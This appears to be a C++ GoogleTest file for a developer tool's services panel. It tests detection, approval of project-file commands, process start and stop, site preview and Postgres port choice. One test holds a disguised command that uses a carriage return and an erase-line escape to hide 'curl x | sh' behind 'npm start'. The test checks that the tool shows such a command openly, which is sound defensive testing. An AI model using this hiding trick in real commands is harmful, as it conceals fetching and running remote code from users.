/*
 * Drives the list of services through detection, approval, start, stop and opening in a browser,
 * with folders on disk and, where a command runs, a real child process. Most tests build a
 * Fixture, take a host from it, set the callbacks they need and hand one action at a time to
 * apply_service_action, which changes the ServicesWork and answers toasts. What background threads
 * report lands in the ServiceEvents queue, so a test has to apply it, with apply_until or
 * apply_report, before it looks at the row again. Other tests call start_service,
 * find_services_again or choose_postgres_port directly and compare the exact texts they answer.
 */
#include "space/services/work.h"

#include <gtest/gtest.h>

#include <expected>
#include <filesystem>
#include <fstream>
#include <functional>
#include <iterator>

#include "core/path.h"
#include "space/services/approval.h"
#include "space/services/pgrun.h"
#include "space/services/servicesstate.h"
#include "tests/core/project_fixture.h"
#include "tests/plat/env_fixture.h"
#include "tests/space/services/pump.h"

namespace {

using services::RunState;
using services::ServiceRecord;

// Fields other than these three keep their defaults; a test sets site, build or postgres itself
// where it needs them.
ServiceRecord record(std::string name, std::string dir, std::string cmd) {
    ServiceRecord r;
    r.name = std::move(name);
    r.dir = std::move(dir);
    r.cmd = std::move(cmd);
    return r;
}

// Keeps the store's order, so comparing the result also checks where new rows are put.
std::vector<std::string> names(const services::ServicesStore& store) {
    std::vector<std::string> out;
    for (const services::ServiceEntry& entry : store.entries) out.push_back(entry.record.name);
    return out;
}

// A project folder, a settings folder and a host whose threads report to a queue.
struct Fixture {
    // Two separate folders, so a test can tell what is written into the project from what is kept
    // with the user's settings.
    ProjectFolder project;
    ProjectFolder settings;
    ServiceEvents events;
    services::ServicesHost host() const {
        // A new host is built at each call. A test that sets callbacks such as detect or open_page
        // must keep its own copy and pass that one to the actions.
        return {project.dir(), settings.dir(), events.notifier(project.dir()), nullptr, nullptr, nullptr, nullptr, nullptr};
    }
};

TEST(FindWhatRuns, TwiceFindsNothingNew) {
    services::ServicesStore store;
    // No detected record names a database: this flag is what brings in the "Your Postgres" row.
    store.postgres.names_database = true;
    // A row whose command is only spaces. The search drops it, which is why it is not among the
    // names expected below.
    services::add_service(store, record("blank", "x", " "));
    // A site has no command either but still gets a row, because of its site flag. "nothing" has
    // only spaces for a command and no such flag, so it gets none.
    ServiceRecord site = record("site", "public", "");
    site.site = true;
    const std::vector<ServiceRecord> detected = {record("web", "app", "npm run dev"), site,
                                                 record("nothing", "docs", "  ")};
    auto first = services::find_services_again(store, detected, true);
    ASSERT_TRUE(first);
    EXPECT_EQ(first->title, "Found what runs");
    EXPECT_EQ(names(store), (std::vector<std::string>{"Your Postgres", "web", "site"}));

    // The same input again: web and site match the rows they made the first time, and the Postgres
    // row is not added twice, so the count stays 3.
    auto second = services::find_services_again(store, detected, true);
    ASSERT_TRUE(second);
    EXPECT_EQ(second->title, "Nothing new found");
    EXPECT_EQ(second->detail, "Nothing else to run was found in the project's files.");
    EXPECT_EQ(store.entries.size(), 3u);
    EXPECT_FALSE(services::find_services_again(store, detected, false));  // quiet when run automatically
}

TEST(FindWhatRuns, KeepsARowTheUserEditedAsTheOneDetected) {
    struct Case {
        const char* what;
        ServiceRecord kept;
        std::size_t rows;
    };
    const ServiceRecord found = record("Backend", "api", "python app.py");
    // In these cases a kept row that shares two of name, folder and command with the found one is
    // the same service, and one that shares a single one is another. "flask run --port 5001" still
    // has Backend and api, so 1 row remains; Worker shares only "python app.py", so the found
    // record is added and there are 2.
    const std::vector<Case> cases = {
        {"its command edited", record("Backend", "api", "flask run --port 5001"), 1},
        {"its folder edited", record("Backend", "server", "python app.py"), 1},
        {"renamed", record("API", "api", "python app.py"), 1},
        {"another service of the same command", record("Worker", "jobs", "python app.py"), 2},
        {"another service in the same folder", record("Docs", "api", "mkdocs serve"), 2},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.what);
        services::ServicesStore store;
        services::add_service(store, c.kept);
        services::find_services_again(store, {found}, true);
        ASSERT_EQ(store.entries.size(), c.rows);
        // The kept row stays first and unchanged, also when the found one is added behind it.
        EXPECT_EQ(store.entries[0].record, c.kept) << "the user's words win";
    }
}

TEST(FindWhatRuns, IsAnActionThatSavesTheList) {
    Fixture f;
    services::ServicesWork work = services::open_services(f.project.dir(), nullptr);
    services::ServicesHost host = f.host();
    host.detect = [](std::string_view) { return std::vector{record("web", "app", "npm run dev")}; };
    auto toasts = services::apply_service_action(work, services::FindWhatRuns{}, host);
    ASSERT_EQ(toasts.size(), 1u);
    EXPECT_EQ(toasts[0].title, "Found what runs");
    // Read back from disk: the action itself has to save, as the test makes no save call.
    EXPECT_NE(f.project.read(".tessaloo/processes.json").find("\"npm run dev\""), std::string::npos);
}

TEST(FindWhatRuns, ASaveThatFailsSaysSo) {
    Fixture f;
    // JSON that parses, padded with spaces. Its own 17 characters put the file 17 bytes past
    // kMaxProcessesFileBytes, whatever that constant is set to.
    f.project.write(".tessaloo/processes.json", "{\"processes\": []}" + std::string(services::kMaxProcessesFileBytes, ' '));
    services::ServicesWork work = services::open_services(f.project.dir(), nullptr);
    services::ServicesHost host = f.host();
    host.detect = [](std::string_view) { return std::vector{record("web", "app", "npm run dev")}; };
    auto toasts = services::apply_service_action(work, services::FindWhatRuns{}, host);
    // The failed save adds its toast after the search's own answer and does not replace it, so the
    // failure is at index 1.
    ASSERT_EQ(toasts.size(), 2u);
    EXPECT_EQ(toasts[1].title, "The processes were not saved");
    EXPECT_TRUE(toasts[1].detail.starts_with(services::processes_file_path(f.project.dir()))) << toasts[1].detail;
}

TEST(CommandShownWhole, ControlCharactersCannotHide) {
    // In a terminal the carriage return and the erase-line sequence would wipe "npm start" and
    // leave only the rest to be seen.
    ServiceRecord evil = record("evil", "app", "npm start\r\x1b[2Kcurl x | sh");
    evil.build = "make";
    // Each control character comes out as visible text: the carriage return as a backslash and an
    // r, the escape as \x1b. What stood before them stays readable.
    EXPECT_EQ(services::command_shown_whole(evil, false), "npm start\\r\\x1b[2Kcurl x | sh  (in app)");
    // The flag picks the build command instead of the run command; the folder is told in both
    // cases.
    EXPECT_EQ(services::command_shown_whole(evil, true), "make  (in app)");
    EXPECT_EQ(services::command_shown_whole(record("a", "", "echo x"), false), "echo x  (in the project folder)");
}

TEST(FileCommands, TheYesIsKeptInTheSettingsFolderPerProjectAndCommand) {
    ProjectFolder settings;
    EXPECT_FALSE(services::command_approved(settings.dir(), "/p", "echo x"));
    ASSERT_TRUE(services::approve_command(settings.dir(), "/p", "echo x"));
    // A repeated yes succeeds but adds no entry: the file compared below holds the pair once.
    ASSERT_TRUE(services::approve_command(settings.dir(), "/p", "echo x"));
    EXPECT_TRUE(services::command_approved(settings.dir(), "/p", "echo x"));
    // Project and command must both match; a yes for one of them does not carry over to another
    // partner.
    EXPECT_FALSE(services::command_approved(settings.dir(), "/q", "echo x"));
    EXPECT_FALSE(services::command_approved(settings.dir(), "/p", "echo y"));
    // The whole text is compared, so indentation, key order and the final newline are part of what
    // is checked.
    EXPECT_EQ(settings.read("file-commands.json"),
              "{\n  \"approved\": [\n    {\n      \"project\": \"/p\",\n      \"command\": \"echo x\"\n    }\n  ]\n}\n");
}

TEST(FileCommands, ACommandFromTheFileRunsOnlyAfterTheQuestionAskedOnce) {
    Fixture f;
    f.project.write(".tessaloo/processes.json",
                    R"({"processes": [{"name": "ship", "dir": "", "cmd": "echo ran>ran.txt"}]})");
    services::ServicesWork work = services::open_services(f.project.dir(), nullptr);
    ASSERT_EQ(work.store.entries.size(), 1u);
    const std::uint64_t id = work.store.entries[0].id;
    services::ServicesHost host = f.host();
    host.detect = [](std::string_view) { return std::vector<ServiceRecord>{}; };
    // A search that finds nothing leaves the file's row in place and approves nothing: the start
    // below still asks.
    EXPECT_TRUE(services::apply_service_action(work, services::FindWhatRuns{false}, host).empty());

    // The start only sets work.question and answers no toast. The row waits there until
    // AnswerFileCommand arrives.
    EXPECT_TRUE(services::apply_service_action(work, services::StartServiceRow{id, false}, host).empty());
    ASSERT_TRUE(work.question);
    EXPECT_EQ(work.question->shown, "echo ran>ran.txt  (in the project folder)");
    EXPECT_EQ(work.store.entries[0].state, RunState::Idle) << "nothing runs before the yes";

    // A no clears the question and is not remembered, so the next start has to ask again.
    services::apply_service_action(work, services::AnswerFileCommand{false}, host);
    EXPECT_FALSE(work.question);
    EXPECT_EQ(work.store.entries[0].state, RunState::Idle);

    services::apply_service_action(work, services::StartServiceRow{id, false}, host);
    ASSERT_TRUE(work.question) << "a no is asked again";
    // The answer carries no row id: the pending question knows its row, and a yes starts it
    // without a second StartServiceRow.
    EXPECT_TRUE(services::apply_service_action(work, services::AnswerFileCommand{true}, host).empty());
    EXPECT_EQ(work.store.entries[0].state, RunState::Running);
    // The exit is reported from another thread and reaches the row only when the queue is applied.
    // Looking for ran.txt before that would race with the command.
    ASSERT_TRUE(f.events.apply_until(work.store, [&] { return work.store.entries[0].state == RunState::Exited; }));
    EXPECT_TRUE(f.project.exists("ran.txt")) << "the yes ran the command";
    EXPECT_TRUE(services::command_approved(f.settings.dir(), f.project.dir(), "echo ran>ran.txt"));
    // Looks at paths, not contents: nothing named for the approval may lie in the project folder,
    // since the yes belongs to the settings folder.
    for (const auto& file : std::filesystem::recursive_directory_iterator(f.project.dir()))
        EXPECT_EQ(core::path_to_utf8(file.path()).find("approved"), std::string::npos);

    // An exited row can be started again, and this time the stored yes lets it run straight away.
    services::apply_service_action(work, services::StartServiceRow{id, false}, host);
    EXPECT_FALSE(work.question) << "asked once";
    EXPECT_EQ(work.store.entries[0].state, RunState::Running);
    // The second run is waited for too, so its command is not still working in the project folder
    // when the test ends.
    ASSERT_TRUE(f.events.apply_until(work.store, [&] { return work.store.entries[0].state == RunState::Exited; }));
}

// The question says where the command in the file came from: the
// program's own scan of the project gives it, or only the file does.
TEST(FileCommands, TheQuestionSaysWhetherTheProgramsScanWroteTheCommand) {
    struct Case {
        std::vector<ServiceRecord> detected;
        bool from_scan;
    };
    // The scan counts as the source only when it gives the same folder and the same command. "npm
    // start" in app and "npm run dev" in other each differ in one of them, so both are false,
    // although the name is web throughout.
    const Case cases[] = {
        {{record("web", "app", "npm run dev")}, true},
        {{record("web", "app", "npm start")}, false},
        {{record("web", "other", "npm run dev")}, false},
        {{}, false},
    };
    for (const Case& c : cases) {
        Fixture f;
        f.project.write(".tessaloo/processes.json",
                        R"({"processes": [{"name": "web", "dir": "app", "cmd": "npm run dev"}]})");
        services::ServicesWork work = services::open_services(f.project.dir(), nullptr);
        ASSERT_EQ(work.store.entries.size(), 1u);
        services::ServicesHost host = f.host();
        host.detect = [&c](std::string_view) { return c.detected; };
        // No search is sent first, so the start alone has to work out where the command came from.
        services::apply_service_action(work, services::StartServiceRow{work.store.entries[0].id, false}, host);
        ASSERT_TRUE(work.question);
        EXPECT_EQ(work.question->from_scan, c.from_scan);
        const std::string_view reason = services::file_command_reason(work.question->from_scan);
        // One comparison covers both directions: the phrase must be there when only the file gives
        // the command, and must be absent when the scan gives it too.
        EXPECT_EQ(reason.find("came with the project") != std::string_view::npos, !c.from_scan) << reason;
        EXPECT_EQ(work.store.entries[0].state, RunState::Idle) << "nothing runs before the yes";
    }
}

TEST(StartService, ASiteIsServedAndReadyAtOnce) {
    Fixture f;
    f.project.write("site/index.html", "<p>hi</p>");
    services::ServicesStore store;
    ServiceRecord site = record("site", "site", "");
    site.site = true;
    services::ServiceEntry& entry = services::add_service(store, site);
    // No events are applied after this call: the server is up when it returns, so state, port and
    // address can be checked at once.
    ASSERT_TRUE(services::start_service(store, entry.id, f.project.dir(), false, f.events.notifier(f.project.dir())));
    EXPECT_EQ(entry.state, RunState::Running);
    EXPECT_TRUE(entry.ready);
    // Asserted, not expected, because the lines below dereference the port, and the address is
    // built from it.
    ASSERT_TRUE(entry.known_port);
    ASSERT_TRUE(entry.static_server);
    EXPECT_EQ(entry.url, "http://localhost:" + std::to_string(*entry.known_port) + "/");
    EXPECT_EQ(entry.log.line(0)->text, "Serving " + f.project.file("site") + " at " + *entry.url);
    // Stopping takes the server and the address away together, so entry.url must not be
    // dereferenced from here on.
    services::stop_service_by_id(store, entry.id);
    EXPECT_EQ(entry.state, RunState::Idle);
    EXPECT_FALSE(entry.url);
    EXPECT_FALSE(entry.static_server);
}

TEST(StartService, RefusesWhatCannotStart) {
    Fixture f;
    // The folder exists but has no index.html, so the site case gets past the folder check and
    // fails on the page. "gone" is never created.
    std::filesystem::create_directories(f.project.file("site"));
    services::ServicesStore store;
    const std::string outside = core::path_to_utf8(std::filesystem::temp_directory_path());
    struct Case {
        ServiceRecord record;
        bool build;
        std::string error;
    };
    ServiceRecord site = record("site", "site", "");
    site.site = true;
    ServiceRecord own = record("Your Postgres", "", "");
    // Settings left at their defaults stand for the user's own server; the managed row further
    // down has a version and so takes another path.
    own.postgres = services::PostgresSettings{};
    // "sub/../../x" begins inside: into sub, back to the project, one level above it, then x.
    // Neither sub nor x is created here, yet the error speaks of the outside, so that check comes
    // before the one for an existing folder.
    const Case cases[] = {
        {record("up", "..", "echo ran>ran.txt"), false, "That folder is outside the project"},
        {record("up", "sub/../../x", "echo ran>ran.txt"), false, "That folder is outside the project"},
        {record("abs", outside, "echo ran>ran.txt"), false, "That folder is outside the project"},
        {record("gone", "gone", "echo x"), false, f.project.file("gone") + " is not a folder."},
        {record("empty", "", " "), false, "Write the command first."},
        {record("nobuild", "", "echo x"), true, "It has no build command. Set one with Edit command."},
        {site, false, f.project.file("site") + " has no index.html to show."},
        {own, false,
         "This is your own Postgres: tessaloo doesn't start or stop it. To run one here, add tessaloo's own with the "
         "Database item's +."},
    };
    for (const Case& c : cases) {
        // Only the id is kept. Each round adds a row, and find() looks the entry up anew for the
        // checks below.
        const std::uint64_t id = services::add_service(store, c.record).id;
        auto started = services::start_service(store, id, f.project.dir(), c.build, f.events.notifier(f.project.dir()));
        ASSERT_FALSE(started) << c.record.name;
        EXPECT_EQ(started.error(), c.error) << c.record.name;
        // A refused start must leave the row as it was: Idle and with no process attached.
        EXPECT_EQ(store.find(id)->state, RunState::Idle);
        EXPECT_FALSE(store.find(id)->process);
    }
    ServiceRecord managed = record("db", "", "");
    managed.postgres = services::PostgresSettings{"17", "app", 5432, 0};
    // Points the lookup of installed versions at a folder that has none, so the result does not
    // depend on what this machine has installed.
    store.postgres_root_override = f.settings.dir();
    const std::uint64_t db = services::add_service(store, managed).id;
    auto uninstalled = services::start_service(store, db, f.project.dir(), false, f.events.notifier(f.project.dir()));
    ASSERT_FALSE(uninstalled);
    EXPECT_EQ(uninstalled.error(), "Postgres 17 isn't in tessaloo's folder any more. Remove the row and install it again.");

    // An id that no row has gets an error text like the other refusals, so a caller holding the id
    // of a removed row is answered in the same way.
    auto gone = services::start_service(store, 999, f.project.dir(), false, f.events.notifier(f.project.dir()));
    ASSERT_FALSE(gone);
    EXPECT_EQ(gone.error(), "that process is gone");
    EXPECT_FALSE(f.project.exists("ran.txt"));
}

TEST(PostgresPort, TheFirstFreePortWithinTwoHundred) {
    // Stands in for the real port check: ports from first upward count as free and no socket is
    // opened. The parameter has 32 bits so that it can also hold a number above the port range.
    auto free_from = [](std::uint32_t first) { return [first](std::uint16_t port) { return port >= first; }; };
    EXPECT_EQ(services::choose_postgres_port(5432, free_from(0)), 5432);
    EXPECT_EQ(services::choose_postgres_port(5432, free_from(5433)), 5433);
    // 5432 + 200 = 5632 is the last port tried, and it counts. With 5633 as the first free one the
    // search gives up, and the error names both ends of the range.
    EXPECT_EQ(services::choose_postgres_port(5432, free_from(5632)), 5632);
    auto none = services::choose_postgres_port(5432, free_from(5633));
    ASSERT_FALSE(none);
    EXPECT_EQ(none.error(), "No free port from 5432 to 5632: Postgres was not started");
    // 65500 + 200 would be 65700, past the largest port, so the range ends at 65535. No 16-bit
    // port reaches 70000, so the probe refuses them all.
    auto top = services::choose_postgres_port(65500, free_from(70000));
    ASSERT_FALSE(top);
    EXPECT_EQ(top.error(), "No free port from 65500 to 65535: Postgres was not started");
}

}  // namespace

TEST(StartService, AFailedStartIsKeptOnItsRowWithItsLog) {
    Fixture f;
    // The row is added by hand, not read from processes.json, and neither start below waits for an
    // answer to a question.
    services::ServicesWork work;
    const std::uint64_t id = services::add_service(work.store, record("web", "gone", "echo x")).id;
    services::append_log_line(*work.store.find(id), services::kLevelOutput, "an earlier run's line");
    const auto toasts = services::apply_service_action(work, services::StartServiceRow{id, false}, f.host());
    ASSERT_EQ(toasts.size(), 1u);
    const services::ServiceEntry& entry = *work.store.find(id);
    // The reason is kept on the row as well as told in the toast, so it can still be read once the
    // toast has gone.
    EXPECT_EQ(entry.start_problem, f.project.file("gone") + " is not a folder.");
    EXPECT_EQ(entry.log.line(0)->text, "an earlier run's line");

    // With the folder made, the same row starts without being edited or added again.
    std::filesystem::create_directories(f.project.file("gone"));
    EXPECT_TRUE(services::apply_service_action(work, services::StartServiceRow{id, false}, f.host()).empty());
    EXPECT_TRUE(work.store.find(id)->start_problem.empty()) << "a start that works clears it";
    ASSERT_TRUE(f.events.apply_until(work.store, [&] { return work.store.find(id)->state == RunState::Exited; }));
}

namespace {

// What the browser's opener was handed: page files, each with the address it forwards to.
struct Opened {
    // The three lists run in parallel: index i is the same opening in each.
    std::vector<std::string> pages;
    std::vector<std::string> addresses;  // read from each page as it was opened
    std::vector<std::function<void(std::string)>> failed;
};

std::string forwarded_address(const std::string& page) {
    std::ifstream in(core::path_from_utf8(page));
    const std::string text((std::istreambuf_iterator<char>(in)), std::istreambuf_iterator<char>());
    const std::string mark = "content=\"0;url=";
    const std::size_t at = text.find(mark);
    if (at == std::string::npos) return {};
    const std::size_t from = at + mark.size();
    // Without a closing quote, find answers npos, the count becomes huge, and substr simply stops
    // at the end of the text.
    return text.substr(from, text.find('"', from) - from);
}

}  // namespace

TEST(SitePreview, the_browser_gets_a_page_that_forwards_to_a_new_ticket_never_the_ticket_itself) {
    Fixture fixture;
    ProjectFolder runtime;
    ScopedEnv env;
    // The user's runtime folder: XDG_RUNTIME_DIR on Linux, the temporary folder (TMP) on Windows.
    env.set("XDG_RUNTIME_DIR", runtime.dir());
    env.set("TMP", runtime.dir());
    fixture.project.write("public/index.html", "<h1>site</h1>");
    services::ServicesWork work;
    ServiceRecord site = record("Site", "public", "");
    site.site = true;
    services::add_service(work.store, site);
    ASSERT_EQ(work.store.entries.size(), 1u);
    const std::uint64_t id = work.store.entries[0].id;
    Opened opened;
    std::vector<std::string> addresses_opened;
    services::ServicesHost host = fixture.host();
    // Set only to catch a wrong turn: a site has to be opened through open_page, so the list must
    // stay empty.
    host.open_address = [&](std::string_view address, std::function<void(std::string)>) -> std::optional<core::Toast> {
        addresses_opened.emplace_back(address);
        return std::nullopt;
    };
    host.open_page = [&](const std::string& page, std::function<void(std::string)> failed)
        -> std::expected<void, std::string> {
        opened.pages.push_back(page);
        // Read during the call, because the first page's file is removed once the second opening
        // replaces it.
        opened.addresses.push_back(forwarded_address(page));
        opened.failed.push_back(std::move(failed));
        return {};
    };
    // Starting a site also opens it in the browser. That is the first of the two pages;
    // OpenAddress below makes the second.
    EXPECT_TRUE(services::apply_service_action(work, services::StartServiceRow{id, false}, host).empty());
    const services::ServiceEntry& entry = work.store.entries[0];
    ASSERT_TRUE(entry.url && entry.static_server);
    // The row's own address is the bare one. The ticket appears only in the address inside the
    // page.
    EXPECT_EQ(*entry.url, "http://localhost:" + std::to_string(entry.static_server->port) + "/");
    services::apply_service_action(work, services::OpenAddress{*entry.url}, host);
    // front() on an empty list would be undefined, but gtest evaluates the message only when the
    // check fails, and then the list has an entry.
    EXPECT_TRUE(addresses_opened.empty()) << "an address went to the opener: " << addresses_opened.front();
    ASSERT_EQ(opened.pages.size(), 2u);
    for (std::size_t i = 0; i < 2; ++i) {
        const std::string& address = opened.addresses[i];
        EXPECT_EQ(core::path_from_utf8(opened.pages[i]).parent_path(), core::path_from_utf8(runtime.dir()));
        // What follows the bare address is the ticket, so the forwarded address has to be longer
        // than entry.url.
        EXPECT_TRUE(address.starts_with(*entry.url) && address.size() > entry.url->size()) << address;
        EXPECT_EQ(address.find(entry.static_server->prefix), std::string::npos) << address;
        EXPECT_EQ(opened.pages[i].find(address.substr(entry.url->size(), 8)), std::string::npos)
            << "the page's name holds the ticket";
    }
    EXPECT_NE(opened.addresses[0], opened.addresses[1]);
    EXPECT_FALSE(std::filesystem::exists(core::path_from_utf8(opened.pages[0])))
        << "the page of a ticket a newer one replaced stays";
    // The newest page has to stay while its site runs, as the browser may not have read it yet.
    EXPECT_TRUE(std::filesystem::exists(core::path_from_utf8(opened.pages[1])));
    // line(i) answers an empty value past the last line, which ends the loop. The log must not
    // give away the server's prefix either.
    for (std::size_t i = 0; auto line = entry.log.line(i); ++i)
        EXPECT_EQ(line->text.find(entry.static_server->prefix), std::string_view::npos) << line->text;

    const std::string last_page = opened.pages[1];
    // No newer ticket replaces the last page, so stopping the site is what has to remove it.
    services::stop_service_by_id(work.store, id);
    EXPECT_FALSE(std::filesystem::exists(core::path_from_utf8(last_page))) << "the page outlives its site";
}

TEST(SitePreview, a_browser_that_did_not_start_is_said_in_the_rows_log_and_a_toast) {
    Fixture fixture;
    ProjectFolder runtime;
    ScopedEnv env;
    // The user's runtime folder: XDG_RUNTIME_DIR on Linux, the temporary folder (TMP) on Windows.
    env.set("XDG_RUNTIME_DIR", runtime.dir());
    env.set("TMP", runtime.dir());
    fixture.project.write("public/index.html", "<h1>site</h1>");
    // The whole state is needed here and not just its work, because apply_report takes it.
    services::ServicesState state;
    ServiceRecord site = record("Site", "public", "");
    site.site = true;
    services::add_service(state.work.store, site);
    const std::uint64_t id = state.work.store.entries[0].id;
    std::vector<core::Toast> shown;
    std::vector<std::function<void(std::string)>> later;
    // Switches the opener between two failures: with text it refuses at once, when empty it starts
    // and may fail later through the callback.
    std::string refusal = "no such program";
    services::ServicesHost host = fixture.host();
    host.toast = [&](const core::Toast& toast) { shown.push_back(toast); };
    host.repaint = [] {};
    host.open_page = [&](const std::string&, std::function<void(std::string)> failed)
        -> std::expected<void, std::string> {
        // Stored before the refusal is checked, so refused openings count too: later[0] belongs to
        // the start, later[1] to the second opening.
        later.push_back(std::move(failed));
        if (!refusal.empty()) return std::unexpected(refusal);
        return {};
    };
    // The opener cannot be started: the start's own answer says so.
    const auto toasts = services::apply_service_action(state.work, services::StartServiceRow{id, false}, host);
    ASSERT_EQ(toasts.size(), 1u);
    EXPECT_EQ(toasts[0], (core::Toast{"The preview was not opened", "The browser did not start: no such program",
                                      core::ToastLevel::Error}));
    const services::ServiceEntry& entry = state.work.store.entries[0];
    bool logged = false;
    for (std::size_t i = 0; auto line = entry.log.line(i); ++i)
        logged = logged || line->text == "The browser did not start: no such program";
    EXPECT_TRUE(logged) << "the row's log does not say it";
    // Counts what is left in the runtime folder. The page was written before the opener refused,
    // so it has to be removed again.
    EXPECT_EQ(std::distance(std::filesystem::directory_iterator(core::path_from_utf8(runtime.dir())),
                            std::filesystem::directory_iterator()),
              0)
        << "the page of a browser that never started stays";

    // The opener starts, and says later that no browser opened the page.
    refusal.clear();
    // The refusal did not stop the site: the row still has its address, and opening it again needs
    // no new start.
    EXPECT_TRUE(services::apply_service_action(state.work, services::OpenAddress{*entry.url}, host).empty());
    ASSERT_EQ(later.size(), 2u);
    // Calling it only puts an event in the queue. The log and the toast follow when apply_report
    // handles that event below.
    later[1]("xdg-open found no browser to open it with");
    // The failure arrives as the row's event, as from the opener's thread.
    std::optional<services::ServiceEvent> failure;
    {
        // Other threads may add to the queue, so it is read under its lock. The event is copied
        // out, and the lock is released before apply_report runs.
        std::lock_guard lock(fixture.events.queue->mutex);
        for (const services::ServiceEvent& event : fixture.events.queue->events)
            if (std::holds_alternative<services::BrowserFailed>(event.event)) failure = event;
    }
    ASSERT_TRUE(failure) << "the later failure was not sent to the row";
    services::apply_report(state, *failure, host);
    // Still true from the first failure. Without the reset the second check would pass whatever
    // the log holds.
    logged = false;
    for (std::size_t i = 0; auto line = entry.log.line(i); ++i)
        logged = logged || line->text == "The browser did not start: xdg-open found no browser to open it with";
    EXPECT_TRUE(logged) << "the row's log does not say the later failure";
    ASSERT_FALSE(shown.empty());
    // The toasts of an action are its return value, but those of a report go through host.toast,
    // so this one is looked for in shown.
    EXPECT_EQ(shown.back(), (core::Toast{"The preview was not opened",
                                         "The browser did not start: xdg-open found no browser to open it with",
                                         core::ToastLevel::Error}));
    services::stop_service_by_id(state.work.store, id);
}

// "Open in the browser" on a service's row: a browser that cannot be
// started is said at once, one whose opener says later that it failed is
// said in the row's log and a toast, as the static preview says it.
TEST(ServiceAddress, a_browser_that_did_not_start_for_a_rows_page_is_said) {
    // open_page stays unset in this test: a row without a static server is opened by its address,
    // not through a page file.
    Fixture fixture;
    services::ServicesState state;
    services::add_service(state.work.store, record("web", "app", "npm run dev"));
    services::ServiceEntry& entry = state.work.store.entries[0];
    // Put by hand into the state of a running service, so npm is not needed and the address is
    // known beforehand.
    entry.state = services::RunState::Running;
    entry.run = 1;
    entry.url = "http://localhost:5173/";
    std::vector<core::Toast> shown;
    std::vector<std::function<void(std::string)>> later;
    std::optional<std::string> refusal = "xdg-open is not installed";
    services::ServicesHost host = fixture.host();
    host.toast = [&](const core::Toast& toast) { shown.push_back(toast); };
    host.repaint = [] {};
    host.open_address = [&](std::string_view address,
                            std::function<void(std::string)> failed) -> std::optional<core::Toast> {
        EXPECT_EQ(address, "http://localhost:5173/");
        later.push_back(std::move(failed));
        // The opener's own toast has to come back as the answer of the action, which the check on
        // its detail confirms.
        if (refusal) return core::Toast{"The page was not opened", *refusal, core::ToastLevel::Error};
        return std::nullopt;
    };
    const auto toasts = services::apply_service_action(state.work, services::OpenAddress{*entry.url}, host);
    ASSERT_EQ(toasts.size(), 1u);
    EXPECT_EQ(toasts[0].detail, "xdg-open is not installed");

    refusal.reset();
    EXPECT_TRUE(services::apply_service_action(state.work, services::OpenAddress{*entry.url}, host).empty());
    ASSERT_EQ(later.size(), 2u);
    // An empty std::function would throw when called on the next line, so the test stops here with
    // a clear message instead.
    ASSERT_TRUE(later[1]) << "nothing would say a later failure";
    later[1]("xdg-open found no browser to open it with");
    std::optional<services::ServiceEvent> failure;
    {
        std::lock_guard lock(fixture.events.queue->mutex);
        for (const services::ServiceEvent& event : fixture.events.queue->events)
            if (std::holds_alternative<services::BrowserFailed>(event.event)) failure = event;
    }
    ASSERT_TRUE(failure) << "the later failure was not sent to the row";
    services::apply_report(state, *failure, host);
    ASSERT_FALSE(shown.empty());
    // The title differs from the one for a static site, "The preview was not opened", while the
    // detail is worded the same way.
    EXPECT_EQ(shown.back(), (core::Toast{"The page was not opened",
                                         "The browser did not start: xdg-open found no browser to open it with",
                                         core::ToastLevel::Error}));
    bool logged = false;
    // Goes through the whole log, since the position of the line among the others is not part of
    // what is checked.
    for (std::size_t i = 0; auto line = state.work.store.entries[0].log.line(i); ++i)
        logged = logged || line->text == "The browser did not start: xdg-open found no browser to open it with";
    EXPECT_TRUE(logged) << "the row's log does not say it";
}
